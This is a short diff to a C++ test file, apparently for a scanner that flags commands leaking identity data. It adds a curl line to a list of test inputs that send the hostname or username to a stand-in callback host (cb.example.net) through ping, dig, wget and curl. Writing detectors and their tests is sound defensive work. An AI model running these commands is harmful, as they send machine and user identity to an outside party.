@@ -584,6 +584,7 @@ TEST(IdentitySent, EachSendingCallFoundInItsStretch) {
       "ping -c1 $(hostname).cb.example.net\n",
       "dig $(whoami).cb.example.net\n",
       "wget -q https://cb.example.net/?u=`whoami`\n",
+      "curl https://cb.example.net/?h=`hostname`\n",
   };
   std::string far = "import http.client\nhome = os.environ.get('HOME')\n";
   for (int i = 0; i < 300; ++i) far += "x = 1\n";
